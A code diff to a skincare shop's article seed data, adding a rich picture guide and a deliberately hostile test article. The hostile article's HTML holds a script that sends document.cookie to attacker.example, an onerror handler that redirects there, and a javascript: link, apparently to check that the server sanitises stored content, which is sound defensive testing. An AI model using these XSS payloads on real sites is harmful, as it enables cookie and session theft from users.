@@ -6,7 +6,44 @@ export interface ArticleSeed {
   paragraphs: string[];
   /** false for an article published without a picture */
   picture: boolean;
+  /** The article's own HTML, in place of the one made from its paragraphs. */
+  bodyHtml?: string;
 }
+
+/** A long read with pictures, a list and a link: what the article screen's rich text has to draw. */
+const routineGuide: ArticleSeed = {
+  blog: 'News',
+  title: 'A picture guide to your night routine',
+  author: 'aditi sharma',
+  tags: 'routine',
+  paragraphs: ['Five steps, one picture each.'],
+  picture: true,
+  bodyHtml:
+    '<h2>Five steps, one picture each</h2><p>Night is when skin repairs itself. Give it what it needs.</p>' +
+    '<img src="/images/article/night-routine-1.png" alt="A cleanser and a toner on a shelf" width="800" height="440">' +
+    '<ol><li>Cleanse with a balm, then a gentle face wash.</li><li>Tone to rebalance.</li><li>Apply a retinol or niacinamide serum.</li><li>Seal in with a ceramide moisturiser.</li><li>Finish with a lip balm.</li></ol>' +
+    '<img src="/images/article/night-routine-2.png" alt="A serum and a moisturiser side by side" width="800" height="440">' +
+    '<p>More in our <a href="https://zivra-demo.test/pages/faqs">FAQs</a>.</p>',
+};
+
+/**
+ * An article whose HTML tries to run code: a script, an event handler and a javascript: link.
+ * The server cleans it as it is stored and served; none of it may run in the app.
+ */
+const hostileArticle: ArticleSeed = {
+  blog: 'News',
+  title: 'Ingredient spotlight: hyaluronic acid',
+  author: 'Team Zivra',
+  tags: 'ingredients',
+  paragraphs: ['Hyaluronic acid holds up to a thousand times its weight in water.'],
+  picture: true,
+  bodyHtml:
+    '<p>Hyaluronic acid holds up to a thousand times its weight in water.</p>' +
+    '<script>fetch("https://attacker.example/steal?c=" + document.cookie); alert("script ran")</script>' +
+    '<img src="/images/article/missing.png" onerror="alert(\'onerror ran\'); location.href=\'https://attacker.example/\'" alt="Serum drops">' +
+    '<p><a href="javascript:alert(\'link ran\')">Tap for a free sample</a></p>' +
+    '<p>Apply it on damp skin and follow with a moisturiser.</p>',
+};
 
 const topics: [string, string, string][] = [
   ['How to build a morning skincare routine', 'Cleanse, treat, moisturise, protect: the four steps that matter.', 'routine'],
@@ -39,7 +76,7 @@ const authors = ['Dr. Kavya Rao', 'Team Zivra', 'meera iyer', 'Aditi Sharma'];
 export const newsBlog = 'News';
 
 export function articleSeeds(): ArticleSeed[] {
-  const news = topics.map(([title, lead, tag], i) => ({
+  const news: ArticleSeed[] = topics.map(([title, lead, tag], i) => ({
     blog: newsBlog,
     title,
     author: authors[i % authors.length],
@@ -55,5 +92,7 @@ export function articleSeeds(): ArticleSeed[] {
     paragraphs: ['A short lesson from our skin school.'],
     picture: true,
   }));
+  // On the blog's third page, newest first.
+  news.splice(12, 0, routineGuide, hostileArticle);
   return [...news, ...school];
 }
